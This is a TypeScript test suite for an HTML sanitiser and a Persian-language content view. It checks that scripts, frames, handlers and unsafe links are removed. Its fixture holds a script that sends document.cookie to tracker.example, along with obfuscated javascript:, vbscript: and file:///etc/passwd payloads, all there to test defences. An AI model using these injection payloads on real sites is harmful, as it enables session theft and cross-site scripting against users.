/*
 * Follows service HTML from raw text to the drawn page. The first groups call the sanitiser
 * through a small helper and look at the markup it leaves: which elements survive, which
 * attributes go and which addresses are kept. One table checks the separate step that puts a site
 * in front of "/Content" sources. The last tests render the view itself, whose body is loaded
 * lazily, so each of them awaits its first query before it asserts on the content.
 */
import { fireEvent, screen } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import {
  resetIntersectionMocking,
  setupIntersectionMocking,
} from 'react-intersection-observer/test-utils';
import { renderView } from '@/test/theme';
import { absolutizeContentSources } from './contentAddresses';
import { HtmlContentView } from './HtmlContentView';
import { sanitizeHtml } from './sanitizeHtml';

const SITE = 'https://velmran.ir';

/**
 * Mixes markup that must go (script, frame, handler, javascript: link, overlaying style) with
 * markup that must stay. Both the sanitiser test and the rendered test read it, so an edit here
 * changes what both of them check.
 */
const DIRTY = `
<h3>حامیان سلامت</h3>
<ul><li>شرکت داروپخش</li><li>بیمه تأمین سلامت</li></ul>
<img src="${SITE}/Content/images/logo.png" alt="لوگو" onerror="alert('xss')">
<script>fetch('https://tracker.example/?c=' + document.cookie)</script>
<iframe src="https://ads.example/banner"></iframe>
<p><a href="javascript:alert(1)">دریافت فایل</a> <a href="https://velmran.ir/contact">تماس</a> <a href="mailto:info@velmran.ir">ایمیل</a></p>
<video controls poster="${SITE}/Content/poster.jpg"><source src="${SITE}/Content/intro.mp4"></video>
<p style="position: fixed; top: 0; color: red; background: url(https://t.example/p.gif)">متن</p>`;

/**
 * Parses the sanitised text inside a template, whose content is inert: no script runs and no
 * picture loads while the test looks at the tree. The fragment is returned rather than the string,
 * so that the assertions query elements and attributes and don't depend on how the markup was
 * written out.
 */
function clean(html: string) {
  const template = document.createElement('template');
  template.innerHTML = sanitizeHtml(html);
  return template.content;
}

describe('the HTML view', () => {
  // The test DOM has no IntersectionObserver of its own. The mock reports nothing as visible until
  // a test tells it to, which is what lets the rendered test find a video that has not come on
  // screen.
  beforeEach(() => setupIntersectionMocking(vi.fn));
  afterEach(() => resetIntersectionMocking());

  it('cleans scripts, handlers, javascript: links and frames, keeping text, pictures, lists and videos', () => {
    const content = clean(DIRTY);
    expect(content.querySelector('script, iframe')).toBeNull();
    expect(content.querySelector('[onerror]')).toBeNull();
    expect(content.querySelector('a[href^="javascript"]')).toBeNull();
    expect(content.textContent).toContain('دریافت فایل');
    expect(content.querySelectorAll('li')).toHaveLength(2);
    expect(content.querySelector('img')?.getAttribute('src')).toBe(
      `${SITE}/Content/images/logo.png`,
    );
    expect(content.querySelector('video source')?.getAttribute('src')).toBe(
      `${SITE}/Content/intro.mp4`,
    );
    expect(content.querySelector('a[href="https://velmran.ir/contact"]')).not.toBeNull();
    // Colour stays; what could overlay the page or call out does not.
    expect(content.querySelector('p[data-inline-style]')?.getAttribute('data-inline-style')).toBe(
      'color: red',
    );
  });

  // The page's policy refuses a style attribute as soon as a document parses one, shown or
  // not, and logs each refusal: the sanitiser gives the browser none, and keeps the style aside.
  it.each([
    ['a style attribute', '<p style="color: red">متن</p>', 'color: red'],
    ['a style attribute in capitals', '<p STYLE="color: red">متن</p>', 'color: red'],
    ['the kept style named by the service', '<p data-inline-style="color: red">متن</p>', null],
  ])('leaves no style attribute for the browser to parse: %s', (_case, html, kept) => {
    // In the first two cases the declaration moves from style to data-inline-style. In the third
    // the service itself sends data-inline-style, and it must be dropped: the view turns that
    // attribute into real styling, so its value has to come from the sanitiser's own filtering.
    const content = clean(html);
    expect(content.querySelector('[style]')).toBeNull();
    expect(content.textContent).toBe('متن');
    expect(content.querySelector('p')?.getAttribute('data-inline-style')).toBe(kept);
  });

  // Stands for a picture carried inside its own address. The table uses it for an image source and
  // for a video poster, and both must lose it.
  const PIXEL = 'data:image/gif;base64,R0lGODlhAQABAAAAACw=';
  it.each([
    ['a data: picture', `<img src="${PIXEL}" alt="x">`, 'img', 'src', null],
    ['a data: video', '<video src="data:video/mp4;base64,AAAA"></video>', 'video', 'src', null],
    [
      'a data: video source',
      '<video><source src="data:video/mp4;base64,AAAA"></video>',
      'source',
      'src',
      null,
    ],
    ['a protocol-relative picture', '<img src="//tracker.example/p.gif">', 'img', 'src', null],
    ['a picture from another path of the app', '<img src="/assets/x.png">', 'img', 'src', null],
    ['a blob: picture', '<img src="blob:https://velmran.ir/1">', 'img', 'src', null],
    [
      'a data: poster',
      `<video poster="${PIXEL}" src="${SITE}/v.mp4"></video>`,
      'video',
      'poster',
      null,
    ],
    ['an ARIA label', '<p aria-label="بستن">متن</p>', 'p', 'aria-label', null],
    ['an ARIA hiding', '<p aria-hidden="true">متن</p>', 'p', 'aria-hidden', null],
    ['a role', '<p role="button">متن</p>', 'p', 'role', null],
    ['an https picture', `<img src="${SITE}/a.png">`, 'img', 'src', `${SITE}/a.png`],
    [
      'an http picture',
      '<img src="http://cdn.example/a.png">',
      'img',
      'src',
      'http://cdn.example/a.png',
    ],
    ['a content path', "<img src='/Content/a.png'>", 'img', 'src', '/Content/a.png'],
    ['an https video', `<video src="${SITE}/v.mp4"></video>`, 'video', 'src', `${SITE}/v.mp4`],
    [
      'an https poster',
      `<video poster="${SITE}/p.jpg"></video>`,
      'video',
      'poster',
      `${SITE}/p.jpg`,
    ],
  ])(
    'keeps only web and content addresses and listed attributes: %s',
    (_case, html, tag, attr, kept) => {
      const element = clean(html).querySelector(tag);
      // The element itself has to survive, so that a null below means the attribute was taken off
      // and not that the whole tag vanished.
      expect(element).not.toBeNull();
      expect(element?.getAttribute(attr)).toBe(kept);
    },
  );

  it.each([
    ['a web page', 'https://velmran.ir/contact', 'https://velmran.ir/contact'],
    ['a plain web page', 'http://velmran.ir/a?b=1#c', 'http://velmran.ir/a?b=1#c'],
    ['a capitalised scheme', 'HTTPS://velmran.ir', 'HTTPS://velmran.ir'],
    ['an e-mail address', 'mailto:info@velmran.ir', 'mailto:info@velmran.ir'],
    ['a phone number', 'tel:+982188776655', 'tel:+982188776655'],
    ['an unknown scheme with a digit', 'x1:payload', null],
    ['a script behind a letter and a digit', 'a0javascript:alert(1)', null],
    ['a script', 'javascript:alert(1)', null],
    ['a script cut by a tab', 'java\tscript:alert(1)', null],
    ['a capitalised script', ' JavaScript:alert(1)', null],
    ['a data: page', 'data:text/html,<b>x</b>', null],
    ['a visual basic script', 'vbscript:msgbox(1)', null],
    ['a local file', 'file:///etc/passwd', null],
    ['an Android intent', 'intent://scan/#Intent;scheme=zxing;end', null],
    ['an SMS', 'sms:+982188776655', null],
    ["the app's own scheme, which no link opens", 'velmran://news/3', null],
    ['a protocol-relative address', '//evil.example/x', null],
    ['a relative address', '/Content/files/a.pdf', null],
    ['an anchor', '#top', null],
  ])('gives a link only the schemes the app opens: %s', (_case, href, kept) => {
    // A refused address costs the link its href but not its text. The cases with a leading space
    // and with a tab inside the scheme matter because browsers strip both when they parse an
    // address, so "java&#9;script:" would otherwise still run as a script.
    const link = clean(`<a href="${href}">پیوند</a>`).querySelector('a');
    expect(link?.textContent).toBe('پیوند');
    // With no link at all the optional chain would give undefined; the fallback makes that null,
    // the value the table uses for "no address kept".
    expect(link?.getAttribute('href') ?? null).toBe(kept);
  });

  it('takes a value that names an unknown scheme out of any other attribute', () => {
    // The value "a0javascript:x" sits in type, which is not an address attribute. The source
    // element stays and loses just that attribute.
    const source = clean('<video><source type="a0javascript:x"></video>').querySelector('source');
    expect(source?.getAttribute('type')).toBeNull();
  });

  it.each([
    [
      'a double-quoted source gets the site in front',
      '<img src="/Content/a.png">',
      `<img src="${SITE}/Content/a.png">`,
    ],
    [
      'every occurrence is rewritten',
      '<img src="/Content/a.png"><img src="/Content/b.png">',
      `<img src="${SITE}/Content/a.png"><img src="${SITE}/Content/b.png">`,
    ],
    ['single quotes stay as they are', "<img src='/Content/a.png'>", "<img src='/Content/a.png'>"],
    ['a capitalised attribute stays', '<img SRC="/Content/a.png">', '<img SRC="/Content/a.png">'],
    ['a lower-case path stays', '<img src="/content/a.png">', '<img src="/content/a.png">'],
    ['other relative addresses stay', '<img src="/Upload/a.png">', '<img src="/Upload/a.png">'],
  ])('makes "/Content" picture addresses absolute: %s', (_case, html, expected) => {
    // The match is on the exact text src="/Content, with its case and its double quotes. That is
    // why the single-quoted, SRC and /content cases come back unchanged.
    expect(absolutizeContentSources(html, SITE)).toBe(expected);
  });

  it('shows the content with its videos and opens only safe links outside the app', async () => {
    // Replaces the real window.open, so a click opens nothing and its arguments can be read
    // afterwards.
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    renderView(
      <HtmlContentView data={DIRTY.replaceAll(`${SITE}/Content`, '/Content')} lang="fa" />,
    );

    expect(await screen.findByRole('heading', { name: 'حامیان سلامت' })).toBeInTheDocument();
    // Any host is accepted, because the view picks the site itself and is given none here; what
    // counts is that the address became absolute and kept its path.
    expect(screen.getByRole('img', { name: 'لوگو' })).toHaveAttribute(
      'src',
      expect.stringMatching(/^https?:\/\/[^/]+\/Content\/images\/logo\.png$/),
    );
    expect(document.querySelector('[data-video-url$="/Content/intro.mp4"]')).not.toBeNull();
    expect(document.querySelector('video')).toBeNull(); // no player until it is on screen
    // The kept style is drawn, through the element's style object.
    const styled = screen.getByText('متن');
    expect(styled.style.color).toBe('red');
    // The sample asked for position: fixed, and an empty string shows that it never reached the
    // element.
    expect(styled.style.position).toBe('');
    expect(styled).not.toHaveAttribute('data-inline-style');

    // Found by its text and not by the link role: an anchor that lost its href is no longer a link
    // to the accessibility tree. Clicking it must open nothing.
    fireEvent.click(screen.getByText('دریافت فایل'));
    expect(open).not.toHaveBeenCalled();
    fireEvent.click(screen.getByRole('link', { name: 'تماس' }));
    expect(open).toHaveBeenCalledWith(
      'https://velmran.ir/contact',
      '_blank',
      'noopener,noreferrer',
    );
    fireEvent.click(screen.getByRole('link', { name: 'ایمیل' }));
    expect(open).toHaveBeenLastCalledWith(
      'mailto:info@velmran.ir',
      '_blank',
      'noopener,noreferrer',
    );
  });

  it.each([
    ['a heading level skipped', '<h1>عنوان</h1><p>متن</p><h4>بند</h4><h6>ریز</h6>', [2, 3, 4]],
    ['a lower level alone', '<h3>حامیان سلامت</h3><p>متن</p><h3>دیگر</h3>', [2, 2]],
  ])(
    'puts the content headings under the page title without a gap: %s',
    async (_case, data, levels) => {
      renderView(<HtmlContentView data={data} lang="fa" />);
      const headings = await screen.findAllByRole('heading');
      // The second character of the tag name is the level, so H3 gives 3. In the first case h1, h4
      // and h6 become 2, 3 and 4: the order of depth is kept and the gaps close. In the second,
      // two h3 both become 2.
      expect(headings.map((heading) => Number(heading.tagName[1]))).toEqual(levels);
    },
  );

  it('keeps the size a moved heading was written at', async () => {
    renderView(<HtmlContentView data="<h4>بند</h4>" lang="fa" />);
    const heading = await screen.findByRole('heading', { level: 2, name: 'بند' });
    // Browsers draw an h4 at 1em and an h2 at 1.5em, so without a size of its own the moved
    // heading would grow.
    expect(getComputedStyle(heading).fontSize).toBe('1em');
  });

  it('shows nothing, and fails on nothing, without data', async () => {
    const { container } = renderView(<HtmlContentView data={null} lang="en" />);
    // Waits for the element that carries the language, which comes with the lazy body. Without
    // this wait the check below would pass on the empty fallback, before the body had run at all.
    await screen.findByText((_text, element) => element?.getAttribute('lang') === 'en');
    expect(container.textContent).toBe('');
  });
});
